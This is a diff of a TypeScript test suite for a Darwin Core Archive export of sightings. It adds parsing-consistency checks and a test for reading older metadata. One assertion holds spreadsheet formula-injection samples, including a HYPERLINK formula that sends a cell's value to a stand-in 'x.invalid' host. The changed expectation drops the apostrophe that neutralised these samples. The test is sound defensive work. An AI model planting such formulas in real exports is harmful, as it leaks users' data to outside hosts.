@@ -55,6 +55,7 @@ export async function archiveOf(list: ExportedSighting[], who = WHO): Promise<Ui
 function readElsewhere(bytes: Uint8Array): {
   problems: string[];
   files: Record<string, Record<string, string>[]>;
+  split: Record<string, Record<string, string>[]>;
   eml: Record<string, string>;
 } {
   const file = join(mkdtempSync(join(tmpdir(), 'dwca-')), 'a.zip');
@@ -87,6 +88,8 @@ describe('the Darwin Core Archive', () => {
     const bytes = await archiveOf(SIGHTINGS);
     const got = readElsewhere(bytes);
     expect(got.problems).toEqual([]);
+    // A reader that cuts rows at the line terminator before it reads quotes sees the same rows and values.
+    expect(got.split).toEqual(got.files);
     const rows = got.files['occurrence.txt'];
     expect(rows.map((r) => r.occurrenceID)).toEqual(['5b0f6a9e-3c1d-4e7a-9f2b-1a2b3c4d5e6f', 'b-2', 'c-3']);
     expect(Object.keys(rows[0])).toEqual([...DWC_COLUMNS]);
@@ -110,7 +113,7 @@ describe('the Darwin Core Archive', () => {
       rows[1].family,
       rows[1].scientificNameAuthorship,
       rows[1].occurrenceRemarks,
-    ]).toEqual(['\'=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', "'+SUM(1,2)", "'@cmd", "'-1", '=my own note']);
+    ]).toEqual(['=HYPERLINK("http://x.invalid/?leak="&A2,"Open")', '+SUM(1,2)', '@cmd', '-1', '=my own note']);
     expect(got.files['multimedia.txt']).toEqual(
       [1, 2]
         .map((n) =>
@@ -177,6 +180,14 @@ describe('the Darwin Core Archive', () => {
     });
     expect(read.sightings[1]).toMatchObject({ latitude: null, individualCount: null });
     expect([...read.photos(['media/c-3-1.jpg'])['media/c-3-1.jpg']]).toEqual([...jpegBytes(20)]);
+  });
+
+  it('reads an earlier export that named licence and modified under the Darwin Core address', async () => {
+    const files = (await import('fflate')).unzipSync(await archiveOf(SIGHTINGS));
+    const meta = new TextDecoder().decode(files['meta.xml']);
+    expect(meta).toContain('term="http://purl.org/dc/terms/modified"');
+    files['meta.xml'] = strToU8(meta.replace(/http:\/\/purl\.org\/dc\/terms\/(license|modified)"/g, 'http://rs.tdwg.org/dwc/terms/$1"'));
+    expect(readArchive(zipSync(files)).sightings[0].modified).toBe('2026-06-14T07:35:00.000Z');
   });
 
   it('reads the older export: a CSV with the photographs beside it, named in associatedMedia', () => {
